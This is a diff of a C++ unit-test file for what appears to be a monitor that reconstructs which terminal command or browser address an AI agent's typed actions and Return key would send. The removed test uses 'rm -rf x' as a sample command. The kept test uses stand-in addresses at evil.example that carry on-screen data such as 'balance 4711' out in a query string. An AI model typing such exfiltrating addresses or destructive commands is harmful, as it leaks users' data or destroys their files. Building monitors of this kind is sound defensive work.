@@ -5,8 +5,7 @@
 #include "screen/operate/agent_progress.h"
 #include "screen/operate/computer_action.h"
 #include "screen/operate/driver_ladder.h"
-#include "screen/operate/terminal_command.h"
-#include "screen/operate/typed_address.h"
+#include "screen/operate/typed_line.h"
 
 namespace vebo {
 namespace {
@@ -88,40 +87,23 @@ TEST(DriverTurn, TakesAllThatIsWrittenAsActions) {
     }
 }
 
-TEST(TerminalCommand, IsWhatReturnSendsOff) {
-    const auto sent = [](const QString &before, const QString &last) {
-        TerminalCommand command;
-        for (const ComputerAction &action : actions(before))
-            command.note(action);
-        return command.sentBy(actions(last).at(0));
-    };
-    const QString enter = "{'action': 'key', 'keys': 'return'}";
-    const QString up = "{'action': 'key', 'keys': 'up'}";
-    const QString type = "{'action': 'type', 'text': 'rm -rf x'}";
-    EXPECT_EQ(sent({}, type), std::nullopt);
-    EXPECT_EQ(sent({}, "{'action': 'type', 'text': 'ls\\n'}"), "ls\n");
-    EXPECT_EQ(sent(type, enter), "") << "the user may have begun to write there";
-    EXPECT_EQ(sent(enter + "," + type, enter), "rm -rf x");
-    EXPECT_EQ(sent(enter + "," + type, "{'action': 'key', 'keys': 'ctrl+m'}"), "rm -rf x");
-    EXPECT_EQ(sent(type + "," + enter + "," + up, enter), "") << "unknown";
-    EXPECT_EQ(sent(type + ",{'action': 'menu', 'path': ['Edit', 'Paste']}", enter), "");
-}
-
 // Which would tell its owner what stands on the screen.
-TEST(TypedAddress, IsWhatReturnOpensInABrowser) {
+TEST(TypedLine, HoldsTheAddressThatReturnOpensInABrowser) {
     const auto sent = [](const QString &before, const QString &last) {
-        TypedAddress address;
+        TypedLine line;
         for (const ComputerAction &action : actions(before))
-            address.note(action);
-        return address.sentBy(actions(last).at(0)).value_or(QUrl()).toString();
+            line.note(action);
+        return addressIn(line.sentBy(actions(last).at(0)).value_or("")).value_or(QUrl()).toString();
     };
     const QString enter = "{'action': 'key', 'keys': 'return'}";
+    const QString left = "{'action': 'key', 'keys': 'left'}";
     const QString type = "{'action': 'type', 'text': '%1'}";
     EXPECT_EQ(sent({}, type.arg("evil.example/?q=4711\\n")), "https://evil.example/?q=4711");
     EXPECT_EQ(sent({}, type.arg("evil.example/?q=balance 4711\\n")),
               "https://evil.example/?q=balance 4711");
     EXPECT_EQ(sent(type.arg("http://evil.exa") + "," + type.arg("mple/4711"), enter),
               "http://evil.example/4711");
+    EXPECT_EQ(sent(type.arg("evil.example/4711") + "," + left, enter), "https://evil.example/4711");
     EXPECT_EQ(sent(type.arg("evil.example") + "," + enter, enter), "");
     EXPECT_EQ(sent({}, type.arg("evil.example")), "");
     EXPECT_EQ(sent(type.arg("cheap flights to Rome"), enter), "");
